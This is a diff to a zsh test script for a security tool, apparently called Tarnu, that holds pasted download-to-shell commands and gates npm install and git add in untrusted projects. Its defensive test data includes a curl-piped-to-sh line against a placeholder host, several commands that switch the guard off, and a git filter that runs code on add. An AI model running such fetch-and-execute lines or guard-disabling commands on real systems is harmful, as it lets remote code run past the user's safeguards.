@@ -30,7 +30,8 @@ cleanup() {
 }
 trap cleanup EXIT
 failures=0
-fail() { echo "FAIL $1"; failures=$((failures + 1)); }
+# With DEBUG_SCREEN set, each failure shows the bottom of the screen.
+fail() { echo "FAIL $1"; failures=$((failures + 1)); [ -z "${DEBUG_SCREEN:-}" ] || { echo "[$session]"; screen | grep -v "^$" | tail -6; }; }
 
 # Waits until `$@` succeeds, checking every 50 ms for at most about 20 s (a
 # loaded machine may be slow; a state that comes returns at once).
@@ -59,8 +60,15 @@ PS1='READY-${_prompts}> '
 PS2='CONT> '
 curl() { : > "$HOME/ran-${${@[-1]}:h:t}" }
 npm() { : > "$HOME/ran-npm-$1" }
+# The widget that ran last, written at every redraw: a key's effect is a
+# state the test can wait for.
+_last_widget() { print -r -- "$LASTWIDGET" >| $HOME/lastwidget }
+zle -N zle-line-pre-redraw _last_widget
 EOF
 "$probe" ledger derive --purpose setup --home "$home" >/dev/null
+# The cache gate the desktop engine would make: with it a trust is recorded.
+"$probe" repogate gate-mint "$home/Library/Caches/com.korvanel.tarnu/repo" >/dev/null
+gate_file="$home/Library/Caches/com.korvanel.tarnu/repo.gate"
 
 # tarnu-check behind a wrapper that delays the input of one call, the first
 # after the file "slow" appears, well past the checker's 400 ms deadline.
@@ -74,6 +82,15 @@ esac
 if rm "$tmp/slow" 2>/dev/null; then
   { sleep 2; cat; } | "$check" "\$@"
   exit \$?
+fi
+# Every line the gate is asked about, one a line in "repo-lines".
+if [ "\$1 \$2" = "repo --command" ]; then
+  cat > "$tmp/repo-in.\$\$"
+  { cat "$tmp/repo-in.\$\$"; echo; } >> "$tmp/repo-lines"
+  "$check" "\$@" < "$tmp/repo-in.\$\$"
+  st=\$?
+  rm -f "$tmp/repo-in.\$\$"
+  exit \$st
 fi
 exec "$check" "\$@"
 EOF
@@ -132,6 +149,18 @@ clear_screen() {
   wait_until top_is "READY-$prompt>" || fail "the screen was not cleared"
 }
 exists() { [ -e "$1" ]; }
+# `last_is W`: the widget that ran last is W (see _last_widget).
+last_is() { [ "$(cat "$home/lastwidget" 2>/dev/null)" = "$1" ]; }
+# Sends keys and waits until the widget named ran last.
+keys_then() {  # keys_then WIDGET KEY...
+  w=$1
+  shift
+  rm -f "$home/lastwidget"
+  keys "$@"
+  wait_until last_is "$w" || fail "the keys $* did not reach $w"
+}
+lines_sent() { grep -cxF -- "$1" "$tmp/repo-lines" 2>/dev/null || true; }
+sent_more() { [ "$(lines_sent "$1")" -gt "$2" ]; }
 
 # Paste events: the reference of the last "finding" event, and whether an
 # event of a kind came for a reference.
@@ -213,6 +242,17 @@ wait_for "won't be held again in this window" || fail "the window approval was n
 wait_prompt || fail "no prompt after running a held line"
 expect_event ran "$ref" "running a held line was not reported"
 
+# Esc on its own, then Enter, runs a held paste too; the note names
+# Alt-Enter, whose bytes are those of Esc and Enter typed together.
+slow="$home/ran-slow-esc.example"
+clear_screen
+paste_text "$(download slow-esc.example)"
+wait_for "(or Alt-Enter)" || fail "the held note does not name Alt-Enter"
+keys_then _tarnu_esc Escape
+keys Enter
+wait_until exists "$slow" || fail "Esc, then Enter on its own, did not run the held paste"
+wait_prompt || fail "no prompt after Esc, then Enter"
+
 # The approval comes back on a later paste in the same shell: the same
 # download from the same site is softened to a caution and runs on Enter.
 rm -f "$marker"
@@ -276,6 +316,8 @@ keys 'cd ~/proj' Enter
 wait_prompt || fail "no prompt after cd"
 keys 'npm install' Enter
 wait_for "Tarnu held npm in" || { fail "the gate did not hold npm install"; screen; }
+# The shell runs in the C locale: the note's quotes are ASCII ones.
+shows 'Tarnu held npm in "' || fail "in the C locale the note was not written in ASCII"
 keys Enter
 wait_for "Tarnu held npm in" || fail "the gate's note did not stay"
 clear_line
@@ -313,6 +355,40 @@ wait_prompt || fail "no prompt after git status"
 shows "Tarnu held" && fail "git status was held in a plain git project"
 keys 'cd ~' Enter
 wait_prompt || fail "no prompt after leaving the git projects"
+
+# A project whose clean filter the shell turned off: git add is held, and
+# run anyway it runs as the user chose, with the project's filter, instead
+# of being refused by git for the filter turned off.
+mkdir -p "$home/filtered"
+gitin "$home/filtered" init -q
+printf 'data\n' > "$home/filtered/a.txt"
+printf 'a.txt filter=strip\n' > "$home/filtered/.gitattributes"
+printf '#!/bin/sh\n: > "$HOME/ran-filter"\ncat\n' > "$home/filtered/strip.sh"
+chmod +x "$home/filtered/strip.sh"
+gitin "$home/filtered" config filter.strip.clean ./strip.sh
+clear_screen
+keys 'cd ~/filtered' Enter
+wait_prompt || fail "no prompt after entering the filtered project"
+clear_screen
+keys 'git add a.txt' Enter
+wait_for "Tarnu held git add in" || { fail "the gate did not hold git add in a filtered project"; screen; }
+keys Escape Enter
+wait_prompt || fail "no prompt after running git add anyway"
+shows "failed" && fail "git refused the add run anyway: the scope stayed on"
+exists "$home/ran-filter" || fail "the add run anyway did not run the project's filter"
+staged="$(cd "$home/filtered" && env -i PATH="$PATH" HOME="$home" git diff --cached --name-only 2>/dev/null)"
+[ "$staged" = a.txt ] || fail "the add run anyway did not stage the file"
+# The next prompt puts the scope back, unless the checker has come to trust
+# the tree meanwhile.
+clear_screen
+keys 'echo "scoped-${GIT_CONFIG_COUNT:-none}"' Enter
+wait_for "scoped-" || fail "the scope check did not run"
+wait_prompt || fail "no prompt after the scope check"
+if [ -z "$(find "$home/Library/Caches/com.korvanel.tarnu/repo/git-allowed" -path '*/filtered/.ok' 2>/dev/null)" ]; then
+  shows "scoped-3" || fail "the scope did not come back after the command run anyway"
+fi
+keys 'cd ~' Enter
+wait_prompt || fail "no prompt after leaving the filtered project"
 
 # ==== zsh's precommand modifiers, and pastes that switch the guard off ====
 # A download piped to a shell behind noglob is held as the plain form is.
@@ -354,6 +430,54 @@ for off in "unset -m '_tarnu_*'" "unsetopt zle" "setopt no_zle"; do
 done
 # ==== end of precommand modifiers and guard switches ====================
 
+# ==== project commands the way zsh spells them ===========================
+# Aliases expand as zsh expands them (again inside an expansion, and after
+# a value that ends in a blank), and a command substitution is looked into:
+# each line below reaches npm, and the gate holds it.
+keys 'cd ~/proj' Enter
+wait_prompt || fail "no prompt after cd"
+keys "alias ni='npm install' n=ni please='noglob '" Enter
+wait_prompt || fail "no prompt after the aliases"
+for line in 'n' 'please ni' 'echo $(npm install)'; do
+  clear_screen
+  keys "$line" Enter
+  wait_for "Tarnu held npm in" || fail "'$line' was not held by the gate"
+  clear_line
+  exists "$home/ran-npm-install" && fail "'$line' ran npm past the gate"
+done
+# zsh's own spellings of a project command are sent to the gate; what it
+# answers for them is the checker's reading.
+printf '#!/bin/sh\n' > "$home/proj/setup.sh"
+held_or_next() { shows "Tarnu held" || shows "READY-$((prompt + 1))>"; }
+for line in '=npm install' 'repeat 1 npm install' 'source setup.sh' '. ./setup.sh' 'x=$(npm install)'; do
+  n=$(lines_sent "$line")
+  clear_screen
+  keys "$line" Enter
+  wait_until sent_more "$line" "$n" || fail "'$line' was not sent to the gate"
+  wait_until held_or_next || fail "'$line': neither held nor run"
+  if shows "Tarnu held"; then clear_line; else prompt=$((prompt + 1)); fi
+  rm -f "$home/ran-npm-install"
+done
+keys 'unalias ni n please' Enter
+wait_prompt || fail "no prompt after unalias"
+
+# Without the cache gate no trust can be recorded: the note says the
+# command runs this time only, and running it says nothing more.
+mv "$gate_file" "$tmp/gate.saved"
+clear_screen
+keys 'npm install' Enter
+wait_for "this time only" || fail "without a cache gate the note did not say the run is for this time only"
+shows "trusts this version" && fail "without a cache gate the note promised trust"
+keys Escape Enter
+wait_until exists "$home/ran-npm-install" || fail "Esc then Enter did not run the held project command"
+wait_prompt || fail "no prompt after running the held project command"
+shows "was not recorded" && fail "a run that promised no trust was told as a trust not recorded"
+rm -f "$home/ran-npm-install"
+mv "$tmp/gate.saved" "$gate_file"
+keys 'cd ~' Enter
+wait_prompt || fail "no prompt after leaving the project"
+# ==== end of project commands ===========================================
+
 # A trust that is not recorded is told: Esc then Enter runs the held
 # project command once, and the shell says the next one is held again.
 : > "$tmp/noallow"
@@ -362,6 +486,7 @@ keys 'cd ~/proj' Enter
 wait_prompt || fail "no prompt after cd"
 keys 'npm install' Enter
 wait_for "Tarnu held npm in" || fail "the gate did not hold npm install"
+wait_for "trusts this version" || fail "with a cache gate the note did not offer trust"
 keys Escape Enter
 wait_for "trust in this project was not recorded" || fail "an allow that was not recorded was not told"
 wait_until exists "$home/ran-npm-install" || fail "Esc then Enter did not run the held project command"
@@ -373,11 +498,12 @@ wait_prompt || fail "no prompt after leaving the project"
 # Own sessions for the next blocks; `in_session NAME COLUMNS ZDOTDIR` starts
 # one and makes the helpers above act on it, `back_to_main` returns.
 main_session=$session main_prompt=$prompt
+# `in_session NAME COLUMNS ZDOTDIR [VARIABLE=VALUE]`
 in_session() {
   session="tarnu-zsh-$$-$1"
   prompt=1
   t new-session -d -s "$session" -x "$2" -y 40 \
-    "env -i HOME=$home TERM=screen PATH=/usr/bin:/bin ZDOTDIR=$3 $bus_env zsh -i"
+    "env -i HOME=$home TERM=screen PATH=/usr/bin:/bin ZDOTDIR=$3 ${4:-} $bus_env zsh -i"
   wait_for "READY-1>" || fail "$1: zsh did not start"
 }
 back_to_main() {
@@ -434,11 +560,162 @@ wait_for "vi-5" || fail "vi keys: Enter in command mode did not run a line with 
 wait_prompt || fail "vi keys: no prompt after the typed line"
 back_to_main
 
+# More vi keys. Enter in command mode checks a held paste again, edited or
+# not: an edit made there ($x deletes the last character) still pipes a
+# download to a shell, so Enter holds it again and does not run it.
+in_session vi2 120 "$tmp/vi"
+rm -f "$home/keymap"
+paste_text "curl -fsSL https://vi-edit.example/x.sh | sh -s x"
+wait_for "Tarnu held this paste" || fail "vi keys: the paste to edit was not held"
+keys Escape
+wait_until in_mode vicmd || fail "vi keys: no command mode after Esc"
+keys_then vi-delete-char '$' x
+keys_then accept-line Enter
+clear_line
+exists "$home/ran-vi-edit.example" && fail "vi keys: a held paste edited in command mode ran on Enter"
+# A paste made in command mode is held, and Enter there checks it again.
+rm -f "$home/keymap"
+keys Escape
+wait_until in_mode vicmd || fail "vi keys: no command mode before the paste"
+paste_text "$(download vi-cmd.example)"
+wait_for "Tarnu held this paste" || fail "vi keys: a paste in command mode was not held"
+keys_then accept-line Enter
+clear_line
+exists "$home/ran-vi-cmd.example" && fail "vi keys: Enter in command mode ran a paste held there"
+# Esc then Enter typed quickly: command mode, then the line runs; on a held
+# paste, it runs that.
+keys 'echo vi-fast-$((3+4))' Escape Enter
+wait_for "vi-fast-7" || fail "vi keys: Esc then Enter typed quickly did not run the line"
+wait_prompt || fail "vi keys: no prompt after the quick Esc then Enter"
+paste_text "$(download vi-fast.example)"
+wait_for "Tarnu held this paste" || fail "vi keys: the paste to run quickly was not held"
+keys Escape Enter
+wait_until exists "$home/ran-vi-fast.example" || fail "vi keys: quick Esc then Enter did not run the held paste"
+wait_prompt || fail "vi keys: no prompt after running the held paste quickly"
+back_to_main
+
+# A widget of the user's for accept-line, defined before or after the
+# integration's line, and Enter bound to a widget of the user's that calls
+# the editor's own accept-line: the held paste stays held, the gate still
+# holds npm install, and Esc then Enter still runs the held paste.
+mkdir -p "$tmp/after" "$tmp/before"
+cat > "$tmp/after/.zshrc" <<'EOF'
+source $HOME/.zshrc
+my-accept() { zle .accept-line }
+zle -N accept-line my-accept
+my-enter() { zle .accept-line }
+zle -N my-enter
+bindkey '^M' my-enter
+EOF
+cat > "$tmp/before/.zshrc" <<'EOF'
+my-accept() { zle .accept-line }
+zle -N accept-line my-accept
+source $HOME/.zshrc
+EOF
+for order in before after; do
+  in_session "$order" 200 "$tmp/$order"
+  for key in Enter C-j; do
+    host="widget-$order-$key.example"
+    clear_screen
+    paste_text "$(download "$host")"
+    wait_for "Tarnu held this paste" || fail "user's widget $order: the paste was not held"
+    if [ "$order$key" = afterEnter ]; then keys_then my-enter "$key"; else keys_then accept-line "$key"; fi
+    clear_line
+    exists "$home/ran-$host" && fail "user's widget $order: a held paste ran on $key"
+  done
+  keys 'cd ~/proj' Enter
+  wait_prompt || fail "user's widget $order: no prompt after cd"
+  keys 'npm install' Enter
+  wait_for "Tarnu held npm in" || fail "user's widget $order: the gate did not hold npm install"
+  clear_line
+  exists "$home/ran-npm-install" && fail "user's widget $order: npm install ran past the gate"
+  keys 'cd ~' Enter
+  wait_prompt || fail "user's widget $order: no prompt after leaving the project"
+  host="widget-$order-run.example"
+  paste_text "$(download "$host")"
+  wait_for "Tarnu held this paste" || fail "user's widget $order: the paste to run was not held"
+  keys Escape Enter
+  wait_until exists "$home/ran-$host" || fail "user's widget $order: Esc then Enter did not run the held paste"
+  wait_prompt || fail "user's widget $order: no prompt after running the held paste"
+  if [ "$order" = after ]; then
+    # Enter bound to the editor's own accept-line cannot be guarded: said.
+    # The line itself is held as a switch-off, and run anyway.
+    keys "bindkey '^J' .accept-line" Enter
+    wait_for "Tarnu held this paste: it switches off" || fail "binding Enter past the guard was not held"
+    keys Escape Enter
+    wait_for "Enter no longer goes through Tarnu's check" || fail "Enter bound past the guard was not told"
+    wait_prompt || fail "no prompt after binding Enter past the guard"
+  fi
+  back_to_main
+done
+
+# A held paste taller than the window still shows its note.
+in_session tall 80 "$home"
+tall="$(for i in $(seq 1 30); do echo "echo tall-$i"; done; download tall.example; for i in $(seq 31 60); do echo "echo tall-$i"; done)"
+paste_text "$tall"
+wait_for "Tarnu held this paste" || { fail "a held paste taller than the window showed no note"; screen; }
+clear_line
+exists "$home/ran-tall.example" && fail "a held paste taller than the window ran"
+back_to_main
+
+# Without bracketed paste the shell says once that pastes are not checked.
+# A pasted download line is still held at its line feed, and the rest of
+# the paste, in the same burst, neither edits nor releases it.
+mkdir -p "$tmp/nobp"
+printf '%s\n' 'source $HOME/.zshrc' 'unset zle_bracketed_paste' > "$tmp/nobp/.zshrc"
+in_session nobp 200 "$tmp/nobp"
+shows "pastes are not checked in this shell" || fail "without bracketed paste the shell did not say so"
+t set-buffer -b tarnu -- "$(printf 'echo first-$((1+1))\n%s\necho last-$((2+2))\n' "$(download burst.example)")"
+t paste-buffer -b tarnu -t "$session"
+wait_for "first-2" || fail "without bracketed paste the first pasted line did not run"
+wait_prompt || fail "without bracketed paste no prompt after the first line"
+wait_for "Tarnu held this paste" || { fail "without bracketed paste the download line was not held"; screen; }
+keys_then accept-line Enter
+shows "last-4" && fail "without bracketed paste the rest of the paste ran"
+clear_line
+exists "$home/ran-burst.example" && fail "without bracketed paste the held download ran"
+back_to_main
+
+# The options users set change nothing: under each, a paste after typed
+# text is held with the text kept, and an ordinary paste runs.
+in_session opts 200 "$home"
+for opt in no_unset ksh_arrays sh_word_split err_return rc_quotes ksh_glob sh_glob warn_create_global no_multibyte; do
+  host="opt-$(echo "$opt" | tr _ -).example"
+  keys "setopt $opt" Enter
+  wait_prompt || fail "$opt: no prompt after setting it"
+  clear_screen
+  keys 'true; '
+  wait_for "READY-$prompt> true;" || fail "$opt: the typed text did not show"
+  paste_text "$(download "$host")"
+  wait_for "Tarnu held this paste" || fail "$opt: the held paste showed no note"
+  wait_for "true; $(download "$host")" || fail "$opt: the held paste is not on the line"
+  keys_then accept-line Enter
+  clear_line
+  exists "$home/ran-$host" && fail "$opt: a held paste ran"
+  paste_text "echo fine-\$((40+2))-$opt"
+  keys Enter
+  wait_for "fine-42-$opt" || fail "$opt: an ordinary paste did not run"
+  wait_prompt || fail "$opt: no prompt after the ordinary paste"
+  keys "unsetopt $opt" Enter
+  wait_prompt || fail "$opt: no prompt after unsetting it"
+done
+back_to_main
+
+# In a UTF-8 locale the notes keep their own quotes.
+in_session utf 200 "$home" LANG=C.UTF-8
+keys 'cd ~/proj' Enter
+wait_prompt || fail "UTF-8: no prompt after cd"
+keys 'npm install' Enter
+wait_for "Tarnu held npm in “" || fail "in a UTF-8 locale the note lost its quotes"
+clear_line
+back_to_main
+
 # With the paste marker gone, the same paste runs at once.
 rm -f "$home/Library/Application Support/Tarnu/shell/paste.on"
 paste_text "$(download unmarked.example)"
 keys Enter
 wait_until exists "$home/ran-unmarked.example" || fail "without paste.on the paste was not let through"
+wait_for "paste checking is off in this shell now" || fail "a shell that lost its paste marker did not say so"
 
 if [ $failures -ne 0 ]; then
   screen
